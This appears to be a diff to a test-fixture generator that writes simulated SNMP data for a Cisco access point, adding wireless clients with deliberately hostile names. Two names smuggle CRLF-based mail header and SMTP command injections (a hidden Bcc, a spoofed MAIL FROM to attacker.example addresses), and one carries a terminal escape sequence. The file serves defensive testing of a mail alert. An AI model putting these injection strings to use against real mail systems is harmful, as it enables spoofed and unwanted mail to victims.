@@ -195,3 +195,22 @@ write('ap-hostile.snmprec',
                 'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 7200),
        **clients([(1, 'lab', '00:1A:2B:3C:4F:66', 54, 60, -90, 3, 0, 1, 0, HOSTILE_NAME, (10, 7, 0, 66))])},
       'a client with a hostile name')
+
+# Weak clients whose names try to add header lines, end the message early or
+# start SMTP commands of their own, beside names that are merely unusual.
+HOSTILE_STATUS = status(('003a99a80001', '003a99a80002', '003a99a80003'), (2, 1, 3, 1, 2), (6, 36),
+                        'CW_VERSION$12.4(25d)JA1$',
+                        'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 4200)
+HOSTILE_CLIENTS = [
+    (1, 'lab', '00:1A:2B:3C:70:01', 11, 60, -90, 3, 0, 1, 0,
+     b'evil\r\nBcc: victim@attacker.example\r\nSubject: owned', (10, 7, 0, 1)),
+    (1, 'lab', '00:1A:2B:3C:70:02', 11, 60, -90, 3, 0, 1, 0,
+     b'\r\n.\r\nMAIL FROM:<spoof@attacker.example>\r\nRCPT TO:<victim@attacker.example>\r\nDATA',
+     (10, 7, 0, 2)),
+    (1, 'lab', '00:1A:2B:3C:70:03', 11, 60, -90, 3, 0, 1, 0, b'.dot-first', (10, 7, 0, 3)),
+    (2, 'lab', '00:1A:2B:3C:70:04', 11, 60, -90, 3, 0, 1, 0,
+     'J\u00fcrgen\u2019s phone'.encode('utf-8'), (10, 7, 0, 4)),
+    (2, 'lab', '00:1A:2B:3C:70:05', 11, 60, -90, 3, 0, 1, 0, b'caf\xe9\x1b[31m', (10, 7, 0, 5)),
+]
+write('ap-hostile-names.snmprec', {**HOSTILE_STATUS, **clients(HOSTILE_CLIENTS)},
+      'weak clients with names that try to break out of a mail body')
